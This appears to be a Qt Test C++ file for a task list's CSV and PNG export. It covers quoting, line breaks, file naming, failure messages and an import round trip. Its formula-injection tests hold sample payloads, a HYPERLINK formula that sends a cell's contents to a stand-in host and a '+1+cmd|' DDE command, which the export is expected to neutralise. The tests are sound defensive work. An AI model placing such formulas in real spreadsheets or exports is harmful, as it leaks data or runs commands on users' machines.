// The list as a CSV file or a picture: the bytes of the file for fixture
// lists, the file name asked for, and what the user learns when nothing
// can be written.

#include "integration/kdimportmanager.h"
#include "platform/csvreader.h"
#include "platform/csvwriter.h"
#include "platform/scripteddialogservice.h"
#include "tests/support/urlrecorder.h"
#include "tests/views/dock/addingfixture.h"

#include <QTemporaryDir>
#include <QtTest>

#include <unistd.h>

namespace {

// Twelve columns, the same count as in the rows that listRow() and plainRow() build. Duration is
// the tenth, so a parsed row holds it at index 9.
const QByteArray kHeader = "\"Task ID\",\"Type\",\"Name\",\"Status\",\"Project\",\"Context\",\"Start Date\","
                           "\"Due Date\",\"Completion Date\",\"Duration\",\"Flagged\",\"Notes\"\r\n";

// The row for the list itself: always number 1 and type PROJECT, even for the inbox. The name goes
// in as given, so a caller must pass it already escaped, as in Trip, ""big"" for a project called
// Trip, "big".
QByteArray listRow(const QByteArray &name)
{
    return "\"1\",\"PROJECT\",\"" + name + "\",\"\",\"\",\"\",\"\",\"\",\"\",\"\",\"0\",\"\"\r\n";
}

// A task row whose dates, duration and flag are empty.
QByteArray plainRow(const QByteArray &number, const QByteArray &name, const QByteArray &project,
                    const QByteArray &note = QByteArray())
{
    // Neither name, project nor note is escaped here; quotes must arrive doubled. Without a note
    // the last cell is still written, as an empty quoted field.
    return "\"" + number + "\",\"ACTION\",\"" + name + "\",\"\",\"" + project + "\",\"\",\"\",\"\",\"\",\"\",\"0\",\""
        + note + "\"\r\n";
}

// Stored times carry an offset while the export writes local time without one. Converting here
// lets the expected bytes follow the time zone of the machine that runs the test, instead of
// holding in one zone only.
QByteArray local(const QString &stored)
{
    return KDHelper::sqlStringToDateTime(stored).toLocalTime().toString(QStringLiteral("yyyy-MM-dd HH:mm:ss")).toUtf8();
}

// The file is opened without text translation, so CR LF and a lone LF stay distinguishable. A file
// that can't be opened gives "(missing)", which keeps it apart from an empty file, whose result is
// an empty array.
QByteArray fileBytes(const QString &path)
{
    QFile file(path);
    return file.open(QIODevice::ReadOnly) ? file.readAll() : QByteArray("(missing)");
}

} // namespace

// Most tests fill a fixture list, queue the answer for the file dialog, run an export command and
// compare the resulting bytes or the recorded messages. Qt Test runs the slots in the order they
// are declared, takes a slot ending in _data as the table for the slot of the same name, and calls
// init() and cleanup() around every table row.
class TestListExports : public QObject
{
    Q_OBJECT

private:
    // Replaced before every test and table row, so that checks such as "exactly one message" count
    // what this run caused and no answer queued earlier is left over.
    ScriptedDialogService *dialogs = nullptr;
    // One folder for the whole run, shared by all tests, and deleted with the test object. A file
    // left here by one test is visible to the next, which matters to
    // cancelledExportLeavesNoFile(), as it expects no files at all.
    QTemporaryDir dir;

    QString path(const QString &name) const { return dir.filePath(name); }

    // The CSV of the list shown, through the command and its dialog.
    QByteArray exportedCSV(ListControllerTest &t)
    {
        const QString target = path(QStringLiteral("out.csv"));
        // An out.csv from an earlier export would otherwise be read as the result of one that
        // wrote nothing.
        QFile::remove(target);
        // The answer has to be queued first: the dialog asks for it while the export command is
        // running, and the file is read as soon as that command returns.
        dialogs->fileAnswers.enqueue(target);
        t.list->exportCurrentListAsCSV();
        return fileBytes(target);
    }

private slots:
    void init()
    {
        clearSettings();
        dialogs = new ScriptedDialogService;
        DialogService::setInstance(dialogs);
    }

    // Qt Test calls this after a failed test too, so the scripted service doesn't stay installed
    // beyond its test.
    void cleanup() { DialogService::setInstance(nullptr); }

    // Cancel on the progress line as the export starts: no file, old or new
    // name, is left, and nothing is said.
    void cancelledExportLeavesNoFile()
    {
        ListControllerTest t;
        t.choose("P1");
        LongWork shown;
        t.list->setLongWork(&shown);
        // Sender and receiver live in the same thread, so the slot runs directly inside the
        // signal: the cancel arrives while the export is still at its start, before the command
        // returns.
        connect(&shown, &LongWork::runningChanged, &shown, [&shown] { shown.cancel(); });
        QCOMPARE(exportedCSV(t), QByteArray("(missing)"));
        // Reading out.csv alone would not notice a partial file under another name, so the whole
        // folder is listed.
        QCOMPARE(QDir(dir.path()).entryList(QDir::Files), QStringList());
        QVERIFY(dialogs->shownMessages.isEmpty());
        QVERIFY(!shown.isRunning());
    }

    // The same bytes whether the progress line shows the work or not.
    void shownExportWritesTheSameFile()
    {
        ListControllerTest t;
        // A subtask below T1 gives the export a nested level to walk, which must appear as number
        // 1.1.1 in both runs.
        t.tasks.addTask("T7", "P1", {{"name", "Sub"}, {"super_uid", "T1"}});
        t.choose("P1");
        // Taken before the list gets a LongWork, as the reference for the second run.
        const QByteArray alone = exportedCSV(t);
        LongWork shown;
        t.list->setLongWork(&shown);
        QSignalSpy progress(&shown, &LongWork::progressChanged);
        QCOMPARE(exportedCSV(t), alone);
        QVERIFY(alone.contains("\"1.1.1\",\"ACTION\",\"Sub\""));
        // Without this check the comparison would also pass if the export ignored the progress
        // line altogether.
        QVERIFY(!progress.isEmpty());
    }

    void writerQuotesEveryFieldAndEndsRowsWithCRLF()
    {
        // Covers an empty field, a row without fields, which becomes a bare CR LF, doubled quotes,
        // and a line feed that stays LF inside its field while the row ends in CR LF. The last
        // field is written as UTF-8, and no byte order mark comes before the first row.
        const QList<QStringList> rows{{"a", "", "1"}, {}, {"say \"hi\"", "x,y", "two\nlines", "é"}};
        QCOMPARE(CsvWriter::compose(rows),
                 QByteArray("\"a\",\"\",\"1\"\r\n\r\n\"say \"\"hi\"\"\",\"x,y\",\"two\nlines\",\"\xc3\xa9\"\r\n"));
        QCOMPARE(CsvWriter::compose({}), QByteArray());
    }

    // Texts that a spreadsheet would run as formulas are written as text.
    void formulaTextsBecomeTextCells_data()
    {
        // Only the start of the text decides: a leading =, @, +, -, tab or carriage return gets an
        // apostrophe, while "a=b, c-d" stays as it is.
        QTest::addColumn<QString>("text");
        QTest::addColumn<QString>("cell");
        QTest::newRow("link formula") << "=HYPERLINK(\"http://a.example/?\"&A3,\"Open\")"
                                      << "'=HYPERLINK(\"http://a.example/?\"&A3,\"Open\")";
        QTest::newRow("at sign") << "@SUM(A1:A9)" << "'@SUM(A1:A9)";
        QTest::newRow("plus") << "+1+cmd|' /C calc'!A0" << "'+1+cmd|' /C calc'!A0";
        QTest::newRow("minus") << "-2+3" << "'-2+3";
        QTest::newRow("tab") << "\t=1" << "'\t=1";
        QTest::newRow("carriage return") << "\r=1" << "'\r=1";
        QTest::newRow("sign inside") << "a=b, c-d" << "a=b, c-d";
        QTest::newRow("apostrophe first") << "'quoted" << "'quoted";
        // A text that already reads '=1 gets a second apostrophe. Otherwise it would be written
        // exactly like the guarded form of =1, and a reader could not tell the two apart. 'quoted
        // needs none, since no formula follows its apostrophe.
        QTest::newRow("apostrophe before a formula") << "'=1" << "''=1";
        QTest::newRow("empty") << "" << "";
    }

    void formulaTextsBecomeTextCells()
    {
        QFETCH(QString, text);
        QFETCH(QString, cell);
        QCOMPARE(CsvWriter::textCell(text), cell);
    }

    // Names and notes of the list and its tasks, from outside as much as
    // from the user; the export's own numbers stay as they are.
    void exportedTextsCannotRunAsFormulas()
    {
        ListControllerTest t;
        t.tasks.addProject("P9", "=1+1");
        // The duration -5 starts with a minus sign but is a number, so it is expected without an
        // apostrophe, unlike the name and the comment.
        t.tasks.addTask("A1", "P9", {{"name", "=HYPERLINK(\"http://a.example\")"}, {"duration", "-5"},
                                     {"comment", "@SUM(A1)"}});
        t.choose("P9");
        // The project name is guarded in both places where it appears, the list's own row and the
        // task's Project cell. Quotes inside the guarded link are doubled as in any other field.
        QCOMPARE(exportedCSV(t), kHeader + listRow("'=1+1")
                                     + "\"1.1\",\"ACTION\",\"'=HYPERLINK(\"\"http://a.example\"\")\",\"\",\"'=1+1\","
                                       "\"\",\"\",\"\",\"\",\"-5\",\"0\",\"'@SUM(A1)\"\r\n");
    }

    // A duration the file engine kept as text (an older version or another
    // program wrote it): the cell is a number or empty, and no cell of the
    // file starts as a formula without its guard.
    void textDurationsAreNumbersOrEmpty_data()
    {
        // The whole text must be a number to be kept: "-2+3" begins like one and still gives an
        // empty cell, while "1.5" keeps its fraction.
        QTest::addColumn<QString>("stored");
        QTest::addColumn<QString>("cell");
        QTest::newRow("link formula") << "=HYPERLINK(\"http://a.example/?\"&C3,\"Open\")" << "";
        QTest::newRow("at sign") << "@SUM(A1:A9)" << "";
        QTest::newRow("plus and a command") << "+1+cmd|' /C calc'!A0" << "";
        QTest::newRow("minus and more") << "-2+3" << "";
        QTest::newRow("words") << "an hour" << "";
        QTest::newRow("fraction") << "1.5" << "1.5";
        QTest::newRow("minutes") << "90" << "90";
    }

    void textDurationsAreNumbersOrEmpty()
    {
        QFETCH(QString, stored);
        QFETCH(QString, cell);
        ListControllerTest t;
        t.tasks.addProject("P9", "Trip");
        t.tasks.addTask("A1", "P9", {{"name", "Go"}, {"duration", stored}});
        t.choose("P9");
        const QList<QStringList> rows = CsvReader::parse(exportedCSV(t));
        // Header, list row and task row, so the task is at index 2.
        QCOMPARE(rows.size(), 3);
        QCOMPARE(rows.at(2).value(9), cell);
        // Every cell is checked, not just the duration, so a formula that slipped into another
        // column would show up too.
        for (const QStringList &row : rows) {
            for (const QString &field : row)
                QVERIFY2(!CsvWriter::startsAsFormula(field) || field.startsWith(QLatin1Char('\'')), qPrintable(field));
        }
    }

    void emptyListGivesHeaderAndListRow()
    {
        ListControllerTest t;
        // The list is chosen by its internal name but exported under the name Inbox.
        t.choose(QStringLiteral("GLOBAL INBOX"));
        QCOMPARE(exportedCSV(t), kHeader + listRow("Inbox"));
    }

    void tasksAndSubtasksInModelOrder()
    {
        ListControllerTest t;
        const QString start = QStringLiteral("2026-03-01 10:00:00 +0000");
        const QString due = QStringLiteral("2026-03-02 17:30:00 +0000");
        t.tasks.addProject("P9", "Trip, \"big\"");
        t.tasks.addTask("A1", "P9", {{"name", "Say \"hi\", then\nleave"}, {"start_dt", start}, {"end_dt", due},
                                     {"duration", "90"}, {"flagged", 1},
                                     {"comment", "line one\nline  two"}});
        // delegatedto "1" marks the comment as rich text. The export then writes its plain text:
        // tags dropped, &amp; decoded, and one line feed between the two paragraphs.
        t.tasks.addTask("A2", "P9", {{"name", "Rich"}, {"super_uid", "A1"}, {"delegatedto", "1"},
                                     {"comment", "<p>First</p><p>Second &amp; <b>third</b></p>"}});
        t.tasks.addTask("A3", "P9", {{"name", "Deeper"}, {"super_uid", "A2"}});
        t.choose("P9");
        QCOMPARE(outline(*t.list->model()), (QStringList{"Say \"hi\", then\nleave", "  Rich", "    Deeper"}));

        const QByteArray expected = kHeader + listRow("Trip, \"\"big\"\"")
            + "\"1.1\",\"ACTION\",\"Say \"\"hi\"\", then\nleave\",\"\",\"Trip, \"\"big\"\"\",\"\",\"" + local(start)
            + "\",\"" + local(due) + "\",\"\",\"90\",\"1\",\"line one\nline  two\"\r\n"
            + plainRow("1.1.1", "Rich", "Trip, \"\"big\"\"", "First\nSecond & third")
            + plainRow("1.1.1.1", "Deeper", "Trip, \"\"big\"\"");
        QCOMPARE(exportedCSV(t), expected);
    }

    // Every break of a note is written as a line feed, whichever way the
    // note broke its lines, and comes back from the import as one.
    void noteBreaksAreWrittenAsLineFeeds_data()
    {
        QTest::addColumn<bool>("rich");
        QTest::addColumn<QString>("note");
        QTest::addColumn<QString>("written");
        // Each pair of CR LF counts as one break, so "two\r\n\r\nfour" keeps a single empty line
        // instead of gaining three. In rich text, the line break between two paragraph tags adds
        // nothing, but one inside a pre-wrap paragraph counts.
        QTest::newRow("line feeds") << false << "one\ntwo\n\nfour" << "one\ntwo\n\nfour";
        QTest::newRow("CR LF") << false << "one\r\ntwo\r\n\r\nfour" << "one\ntwo\n\nfour";
        QTest::newRow("lone CR") << false << "one\rtwo" << "one\ntwo";
        QTest::newRow("mixed") << false << "one\r\ntwo\nthree\rfour" << "one\ntwo\nthree\nfour";
        QTest::newRow("rich paragraphs") << true << "<p>one</p>\r\n<p>two</p>" << "one\ntwo";
        QTest::newRow("rich text kept as typed, CR LF")
            << true << "<p style=\"white-space: pre-wrap\">one\r\ntwo</p>" << "one\ntwo";
        QTest::newRow("rich text kept as typed, LF")
            << true << "<p style=\"white-space: pre-wrap\">one\ntwo</p>" << "one\ntwo";
    }

    void noteBreaksAreWrittenAsLineFeeds()
    {
        QFETCH(bool, rich);
        QFETCH(QString, note);
        QFETCH(QString, written);
        ListControllerTest t;
        t.tasks.addProject("P9", "Notes");
        t.tasks.addTask("A1", "P9", {{"name", "Noted"}, {"comment", note}, {"delegatedto", rich ? "1" : ""}});
        t.choose("P9");
        QCOMPARE(exportedCSV(t), kHeader + listRow("Notes") + plainRow("1.1", "Noted", "Notes", written.toUtf8()));

        // The import goes into the same database and returns the uid of the project that holds
        // what it read. Selecting by that parent keeps the original note, still in the same table,
        // out of the answer.
        const QString root = KDImportManager().processCSVFile(path(QStringLiteral("out.csv")));
        QVERIFY(!root.isEmpty());
        QCOMPARE(t.tasks.rows(QStringLiteral("select t.comment from aiitems t join aiprojects p on p.uid = "
                                             "t.aiprojects_uid where p.super_uid = ?"),
                              {root}),
                 QStringList{written});
    }

    // What the export writes the import reads back as it was: nesting,
    // names with commas and quotes (a title's line feed comes back as a
    // space: a title is one line), local dates, minutes, flags, notes with
    // their line breaks, formulas' texts without the apostrophe
    // that disarmed them; a section's recently completed tasks stay out.
    void exportedListImportsAsItWas_data()
    {
        QTest::addColumn<QString>("engine");
        // One table row per engine, so the round trip, with its dates and durations, is checked
        // against each of them.
        for (const QString &engine : TestDatabase::engines())
            QTest::newRow(qPrintable(engine)) << engine;
    }

    void exportedListImportsAsItWas()
    {
        QFETCH(QString, engine);
        ListControllerTest t(engine);
        const QString start = QStringLiteral("2026-03-01 10:00:00 +0000");
        // In zones on Central European time this is 02:45 on the night the clocks go back, a local
        // time that occurs twice. The exported text carries no offset, so the import has to settle
        // on the first of the two to restore the stored value. Elsewhere it is an ordinary time.
        const QString due = QStringLiteral("2026-10-25 00:45:00 +0000");
        t.tasks.addProject("P9", "Trip, \"big\"");
        t.tasks.addTask("A1", "P9", {{"name", "Say \"hi\", then\nleave"}, {"start_dt", start}, {"end_dt", due},
                                     {"duration", "90"}, {"flagged", 1}, {"comment", "commas, \"quotes\"\nline two"}});
        t.tasks.addTask("A2", "P9", {{"name", "=SUM(A1)"}, {"super_uid", "A1"}, {"duration", "5"}, {"comment", "@me"}});
        t.tasks.addTask("A3", "P9", {{"name", "Deeper"}, {"super_uid", "A2"}});
        t.tasks.addProject("P4", "Shed", "P9");
        t.tasks.addTask("A4", "P4", {{"name", "Done in the shed"}, {"completed_dt", localDay(0)}});
        t.tasks.addTask("A5", "P4", {{"name", "Open in the shed"}});
        t.choose("P9");
        // Makes sure the completed task really is in the list shown; otherwise its absence from
        // the import would prove nothing.
        QVERIFY2(outline(*t.list->model()).contains("  [completed] Recently Completed"),
                 qPrintable(outline(*t.list->model()).join('|')));
        QVERIFY(exportedCSV(t).startsWith(kHeader));

        // No duration, or the engine's default for it.
        const QString deeperDuration =
            t.tasks.rows(QStringLiteral("select cast(duration as integer) from aiitems where uid = 'A3'")).value(0);

        const QString root = KDImportManager().processCSVFile(path(QStringLiteral("out.csv")));

        QVERIFY(!root.isEmpty());
        // Both projects hang directly under the import's root: Shed, a section inside the trip
        // before, comes back beside it, in the order of creation.
        QCOMPARE(t.tasks.rows(QStringLiteral("select p.name from aiprojects p where p.super_uid = ? order by p.id"),
                              {root}),
                 (QStringList{"Trip, \"big\"", "Shed"}));
        // The self-join turns each parent's uid into its name, because imported tasks have new
        // uids. Names have lost their guarding apostrophe, the title's line feed has become a
        // space, and the dates equal the stored UTC texts. Tasks without a duration of their own
        // are compared with what the engine holds for A3, read before the import.
        QCOMPARE(t.tasks.rows(QStringLiteral("select t.name, coalesce(p.name, ''), coalesce(t.start_dt, ''), "
                                             "coalesce(t.end_dt, ''), cast(t.duration as integer), t.flagged, "
                                             "coalesce(t.comment, '') from aiitems t join aiprojects j on j.uid = "
                                             "t.aiprojects_uid left join aiitems p on p.uid = t.super_uid where "
                                             "j.super_uid = ? order by t.id"),
                              {root}),
                 (QStringList{"Say \"hi\", then leave||" + start + "|" + due + "|90|1|commas, \"quotes\"\nline two",
                              "=SUM(A1)|Say \"hi\", then leave|||5|0|@me",
                              "Deeper|=SUM(A1)|||" + deeperDuration + "|0|",
                              "Open in the shed||||" + deeperDuration + "|0|"}));
        // The one match is the original; an exported completed task would have been imported as a
        // second.
        QCOMPARE(t.tasks.rows(QStringLiteral("select count(*) from aiitems where name = 'Done in the shed'")),
                 QStringList{"1"});
    }

    void headerRowsGiveEmptyLinesAndRecentlyCompletedIsLeftOut()
    {
        ListControllerTest t;
        t.tasks.addProject("P3", "Shed", "P1");
        t.tasks.addTask("T4", "P3");
        t.tasks.addTask("T5", "P1", {{"completed_dt", localDay(0)}});
        t.choose("P1");
        const QStringList shown = outline(*t.list->model());
        QVERIFY2(shown.contains("[section] Shed") && shown.contains("[completed] Recently Completed"),
                 qPrintable(shown.join('|')));

        // The expected file is built from the model's own rows, so the test doesn't depend on
        // where the section stands among the fixture's tasks.
        QByteArray expected = kHeader + listRow("Garden");
        int top = 0;
        for (int i = 0; i < t.list->model()->rowCount(); ++i) {
            const QModelIndex row = t.list->model()->index(i, 0);
            // Section headers and the completed group carry fixed uids in this column; any other
            // value is a task's own uid, which here is also its name.
            const QString uid = t.list->model()->index(i, ActionModel::UIDColumn).data().toString();
            // The count goes up for every top row, headers included. A header thus uses up a
            // number although its line is empty.
            const QByteArray number = "1." + QByteArray::number(++top);
            if (uid == SpecialLists::InternalRecentlyCompleted)
                break;
            // The header becomes a bare CR LF, and its only task is numbered below it: as the
            // third row, Shed gives T4 the number 1.3.1.
            if (uid == SpecialLists::InternalSectionHeader) {
                expected += "\r\n";
                QCOMPARE(t.list->model()->rowCount(row), 1);
                expected += plainRow(number + ".1", "T4", "Shed");
            } else {
                expected += plainRow(number, uid.toUtf8(), "Garden");
            }
        }
        const QByteArray csv = exportedCSV(t);
        QCOMPARE(csv, expected);
        QVERIFY(!csv.contains("T5"));
        // Spelled out by hand, so the numbering is not checked solely against the loop above,
        // which counts in the same way.
        QVERIFY(csv.contains("\r\n\r\n\"1.3.1\",\"ACTION\",\"T4\""));
    }

    void fileNameTypedWithoutSuffix_data()
    {
        QTest::addColumn<QString>("typed");
        QTest::addColumn<QString>("written");
        // A name without a suffix gets .CSV in capitals, and a suffix the user typed is kept even
        // if it is another one. Only the last part of the path is looked at: the point in v1.2
        // doesn't count as a suffix.
        QTest::newRow("no suffix") << "list" << "list.CSV";
        QTest::newRow("own suffix") << "list.txt" << "list.txt";
        QTest::newRow("point in a folder name only") << "v1.2/list" << "v1.2/list.CSV";
    }

    void fileNameTypedWithoutSuffix()
    {
        QFETCH(QString, typed);
        QFETCH(QString, written);
        // mkpath() also succeeds when the folder exists already, so every table row can call it on
        // the shared folder.
        QVERIFY(QDir(dir.path()).mkpath(QStringLiteral("v1.2")));
        ListControllerTest t;
        t.choose("P2");
        dialogs->fileAnswers.enqueue(path(typed));
        t.list->exportCurrentListAsCSV();

        QCOMPARE(dialogs->fileDialogTitles, QStringList{"CSV (Comma separated)"});
        QCOMPARE(dialogs->fileDialogFilters, QStringList{"CSV (*.csv)"});
        QCOMPARE(dialogs->fileDialogPaths,
                 QStringList{QStandardPaths::writableLocation(QStandardPaths::DocumentsLocation)
                             + "/TaskList Snapshot.csv"});
        QCOMPARE(fileBytes(path(written)), kHeader + listRow("House") + plainRow("1.1", "T3", "House"));
        QVERIFY(dialogs->shownMessages.isEmpty());
        QFile::remove(path(written));
    }

    void cancelledDialogWritesNothing()
    {
        QTemporaryDir here;
        ListControllerTest t;
        t.choose("P1");
        // No answer is queued, which the scripted dialog treats as Cancel. The title count then
        // shows that the user was asked.
        t.list->exportCurrentListAsCSV();
        QCOMPARE(dialogs->fileDialogTitles.size(), 1);
        QCOMPARE(QDir(here.path()).entryList(QDir::Files), QStringList());
        QVERIFY(dialogs->shownMessages.isEmpty());
    }

    void unwritableTargetKeepsTheOldFileAndSaysWhy_data()
    {
        QTest::addColumn<QString>("target");
        QTest::addColumn<bool>("needsUnprivilegedUser");
        // Two ways to fail: a path that leads through a plain file, which fails for any user, and
        // a folder that refuses new entries, which depends on who runs the test.
        QTest::newRow("folder is a file") << "plain-file/list.csv" << false;
        QTest::newRow("read-only folder") << "read-only/list.csv" << true;
    }

    void unwritableTargetKeepsTheOldFileAndSaysWhy()
    {
        QFETCH(QString, target);
        QFETCH(bool, needsUnprivilegedUser);
        if (needsUnprivilegedUser && ::geteuid() == 0)
            QSKIP("root writes into read-only folders");
        QTemporaryDir here;
        QDir folder(here.path());
        QVERIFY(folder.mkdir("read-only"));
        // Both files have to be created before the folder loses its write permission, as
        // read-only/list.csv could not be added afterwards.
        for (const QString &name : {QStringLiteral("plain-file"), QStringLiteral("read-only/list.csv")}) {
            QFile file(folder.filePath(name));
            QVERIFY(file.open(QIODevice::WriteOnly));
            file.write("mine");
        }
        // Only the folder becomes read-only; the old list.csv keeps its own write permission.
        // Opening it in place would therefore still succeed and destroy "mine". The failure
        // expected here relies on the export having to create a new file in the folder.
        QVERIFY(QFile::setPermissions(folder.filePath("read-only"), QFile::ReadOwner | QFile::ExeOwner));
        ListControllerTest t;
        t.choose("P1");
        dialogs->fileAnswers.enqueue(folder.filePath(target));

        t.list->exportCurrentListAsCSV();

        QCOMPARE(fileBytes(folder.filePath("read-only/list.csv")), QByteArray("mine"));
        QCOMPARE(fileBytes(folder.filePath("plain-file")), QByteArray("mine"));
        QCOMPARE(dialogs->shownMessages.size(), 1);
        QCOMPARE(dialogs->shownMessages.first().text, QStringLiteral("Export failed"));
        QVERIFY(dialogs->shownMessages.first().informativeText.contains(folder.filePath(target)));
        QCOMPARE(dialogs->shownMessages.first().confirmButton, QStringLiteral("Close"));
        QVERIFY(dialogs->shownMessages.first().cancelButton.isEmpty());
        // Gives back write permission on the folder, without which QTemporaryDir could not delete
        // the file in it.
        QFile::setPermissions(folder.filePath("read-only"), QFile::ReadOwner | QFile::WriteOwner | QFile::ExeOwner);
    }

    void typesWithoutAWriterSayso_data()
    {
        QTest::addColumn<QString>("type");
        QTest::newRow("XML") << "XML";
        QTest::newRow("JSON") << "JSON";
        QTest::newRow("other") << "PDF";
    }

    void typesWithoutAWriterSayso()
    {
        QFETCH(QString, type);
        ListControllerTest t;
        t.choose("P1");
        // XML and JSON go through their own commands, any other type through the general one, and
        // all must end in the same message.
        if (type == "XML")
            t.list->exportCurrentListAsXML();
        else if (type == "JSON")
            t.list->exportCurrentListAsJSON();
        else
            t.list->exportCurrentListAs(type);
        // The refusal comes before the file dialog, so nobody picks a name for a file that will
        // not be written.
        QVERIFY(dialogs->fileDialogTitles.isEmpty());
        QCOMPARE(dialogs->shownMessages.size(), 1);
        QCOMPARE(dialogs->shownMessages.first().text, QStringLiteral("Export not available"));
        QVERIFY(dialogs->shownMessages.first().informativeText.contains(type));
    }

    void pictureOfTheWindowGetsItsSuffix()
    {
        StagedListTest t;
        QVERIFY2(t.loadError.isEmpty(), qPrintable(t.loadError));
        t.choose("P1");
        // Only a window on the screen can be grabbed.
        t.window->setProperty("visible", true);
        // Must be in place before the export, which opens the finished picture itself; the
        // recorded URL is compared at the end.
        UrlRecorder files(QStringLiteral("file"));
        dialogs->fileAnswers.enqueue(path("snap"));

        t.list->exportCurrentListAsImage();

        QCOMPARE(dialogs->fileDialogTitles, QStringList{"PNG Image"});
        QCOMPARE(dialogs->fileDialogFilters, QStringList{"PNG (*.png)"});
        QVERIFY(dialogs->fileDialogPaths.value(0).endsWith("/TaskList Snapshot.png"));
        // Only the start of the PNG signature is compared, since the pixels vary with platform and
        // fonts. The \x89 escape ends by itself at the P, which is not a hexadecimal digit.
        QVERIFY(fileBytes(path("snap.PNG")).startsWith("\x89PNG"));
        QCOMPARE(files.opened, QList<QUrl>{QUrl::fromLocalFile(path("snap.PNG"))});
    }
};

// Supplies main() with an application object and runs the slots. The moc include after it is
// needed because a class with Q_OBJECT is defined in a .cpp file.
QTEST_MAIN(TestListExports)
#include "tst_listexports.moc"
